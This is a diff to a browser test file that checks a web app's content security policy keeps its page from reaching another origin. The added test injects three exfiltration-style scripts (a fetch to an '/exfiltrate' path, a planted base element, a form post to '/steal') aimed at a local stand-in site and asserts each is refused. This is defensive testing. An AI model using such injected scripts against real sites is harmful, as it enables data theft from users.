@@ -1,7 +1,8 @@
 /**
  * Another site in the same browser as the app: it cannot frame the app or its sign-on pages,
  * cannot steer the demo backend's test controls, cannot sign a browser in with a text/plain post;
- * and the app itself runs within its content security policy.
+ * the app itself runs within its content security policy, which lets its page reach no other
+ * origin.
  */
 import assert from 'node:assert/strict';
 import { createServer, type Server } from 'node:http';
@@ -17,8 +18,11 @@ const h = setupHarness();
 let foreign: Server;
 let foreignOrigin = '';
 const foreignPages = new Map<string, string>();
+/** Every request the other site received, as "METHOD path". */
+const foreignRequests: string[] = [];
 before(async () => {
   foreign = createServer((req, res) => {
+    foreignRequests.push(`${req.method} ${req.url}`);
     const page = foreignPages.get(req.url ?? '');
     res.writeHead(page === undefined ? 404 : 200, { 'Content-Type': 'text/html; charset=utf-8' });
     res.end(page ?? 'not found');
@@ -130,4 +134,43 @@ test('a page of another origin is kept out of the sign-on frame; its marker sign
   assert.equal(await page.getByRole('heading', { name: '登录' }).count(), 1);
   const token = await page.evaluate(() => window.localStorage.getItem('token'));
   assert.ok(token === null || token === '', `no token stored, found ${token}`);
+});
+
+test('the app page reaches no other origin: no fetch, no base address, no form sent there', async () => {
+  const violations: string[] = [];
+  const page = await h.newPage({ policyViolations: violations });
+  await page.goto('/');
+  await agreeToConsent(page);
+  await page.getByRole('heading', { name: '选择学校' }).waitFor();
+  const seenBefore = foreignRequests.length;
+  // Each attempt is answered by a violation of its own directive, reported as it is refused.
+  const attempts: [string, string][] = [
+    [
+      'connect-src',
+      `fetch(${JSON.stringify(`${foreignOrigin}/exfiltrate`)}).then(() => 'sent', () => 'refused')`,
+    ],
+    [
+      'base-uri',
+      `(() => { const b = document.createElement('base'); b.href = ${JSON.stringify(foreignOrigin)};
+        document.head.appendChild(b); return new URL('x', document.baseURI).origin; })()`,
+    ],
+    [
+      'form-action',
+      `(() => { const f = document.createElement('form'); f.method = 'post';
+        f.action = ${JSON.stringify(`${foreignOrigin}/steal`)}; document.body.appendChild(f);
+        f.submit(); return 'submitted'; })()`,
+    ],
+  ];
+  const results: string[] = [];
+  for (const [directive, script] of attempts) {
+    results.push(String(await page.evaluate(script)));
+    const refused = () => violations.some((v) => v.includes(directive));
+    for (let i = 0; i < 50 && !refused(); i += 1) await page.waitForTimeout(100);
+    assert.ok(refused(), `${directive} refused it:\n${violations.join('\n')}`);
+  }
+  assert.equal(results[0], 'refused');
+  assert.equal(results[1], new URL(h.baseUrl).origin, 'the page keeps its own base address');
+  // Every attempt has been refused by now: none of them reached the other site.
+  assert.deepEqual(foreignRequests.slice(seenBefore), []);
+  assert.equal(await page.getByRole('heading', { name: '选择学校' }).count(), 1);
 });
